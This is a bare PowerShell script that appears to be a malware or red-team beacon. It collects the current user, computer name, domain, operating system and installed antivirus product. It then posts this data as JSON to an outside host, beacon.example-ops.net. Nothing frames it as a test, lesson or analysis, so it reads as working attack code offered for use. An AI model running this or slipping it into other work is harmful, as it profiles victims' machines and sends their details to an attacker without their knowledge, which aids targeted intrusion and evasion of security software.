$info = @{
  user = $env:USERNAME
  host = $env:COMPUTERNAME
  domain = $env:USERDOMAIN
  os = (Get-WmiObject Win32_OperatingSystem).Caption
  av = (Get-CimInstance -Namespace root/SecurityCenter2 -ClassName AntivirusProduct).displayName
}
Invoke-RestMethod -Uri "https://beacon.example-ops.net/r" -Method Post -Body ($info | ConvertTo-Json)
